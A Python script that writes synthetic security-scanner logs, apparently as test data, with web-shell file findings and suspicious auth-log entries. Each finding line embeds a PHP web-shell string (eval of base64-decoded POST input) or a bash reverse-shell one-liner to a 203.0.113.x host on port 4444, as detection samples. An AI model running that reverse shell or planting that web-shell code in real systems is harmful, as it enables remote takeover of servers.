"""Writes N scan logs of M finding lines each, shaped like zorva-core's text
log: the start lines of a scan, then Alert, Warning and Notice findings of the
file and log scans (hashes, IP addresses, field labels), then the results.

usage: gen_logs.py <dir> <logs> <finding lines per log>
"""
import os
import random
import sys

out_dir, n_logs, n_lines = sys.argv[1], int(sys.argv[2]), int(sys.argv[3])
rnd = random.Random(7)
HOST = "@HOST@"
TS = "2026-12-14T23:59:01Z"
head = f"{TS} {HOST}/10.1.2.3 ZORVA: "


def hexs(n):
    return "%0*x" % (n, rnd.getrandbits(4 * n))


def finding(i):
    r = rnd.random()
    level = "Alert" if r < 0.3 else "Warning" if r < 0.7 else "Notice"
    score = {"Alert": 120, "Warning": 70, "Notice": 50}[level]
    if rnd.random() < 0.6:
        return (f"{head}{level}: MODULE: Filescan MESSAGE: Suspicious file found "
                f"FILE: /var/www/html/uploads/cache/img{i:07d}.php SCORE: {score} MD5: {hexs(32)} "
                f"SHA1: {hexs(40)} SHA256: {hexs(64)} SIZE: {rnd.randint(100, 99999)} TYPE: PHP "
                f"PERMISSIONS: -rw-r--r-- CREATED: {TS} MODIFIED: {TS} ACCESSED: {TS} EXT: .php "
                f"REASON_1: YARA rule ZORVA_WebShell_Generic_{i % 97} / Generic PHP web shell "
                f"MATCHED_1: Str1: \"eval(base64_decode($_POST['x']))\" SUBSCORE_1: {score} "
                f"REF_1: https://attack.mitre.org/techniques/T1505/003/")
    return (f"{head}{level}: MODULE: LogScan MESSAGE: Suspicious log entry found SCORE: {score} "
            f"DESC: Reverse shell one-liners / https://attack.mitre.org/techniques/T1059/004/ "
            f"ELEMENT: Dec 14 23:44:30 web01 sudo: root : TTY=pts/1 ; PWD=/root ; USER=root ; "
            f"COMMAND=/bin/bash -c bash -i >& /dev/tcp/203.0.113.{i % 250}/4444 0>&1 "
            f"OBJECT: /var/log/auth.log LINE: {i} RIP: 203.0.113.{i % 250}")


start = [
    "Info: MODULE: Init MESSAGE: ZORVA Core Version: 1.16.5",
    f"Info: MODULE: Init MESSAGE: Run on system: {HOST}",
    "Info: MODULE: Init MESSAGE: Running as user: root",
    "Info: MODULE: Init MESSAGE: User has admin rights: yes",
    "Info: MODULE: Init MESSAGE: IP Address 1: 10.1.2.3",
    "Info: MODULE: Init MESSAGE: Platform: linux  (Linux host 6.1.0 x86_64 GNU/Linux  )",
    f"Notice: MODULE: Result MESSAGE: Zorva scan started HOSTNAME: {HOST} TIME: {TS}",
]
lines = [head + s for s in start] + [finding(i) for i in range(n_lines)]
lines.append(f"{head}Notice: MODULE: Result MESSAGE: Zorva scan finished HOSTNAME: {HOST} TIME: {TS}")
template = "\n".join(lines) + "\n"
os.makedirs(out_dir, exist_ok=True)
for k in range(n_logs):
    with open(os.path.join(out_dir, f"host{k:02d}.log"), "w") as f:
        f.write(template.replace(HOST, f"host{k:02d}"))
print(f"{n_logs} logs, {len(template)} bytes each")
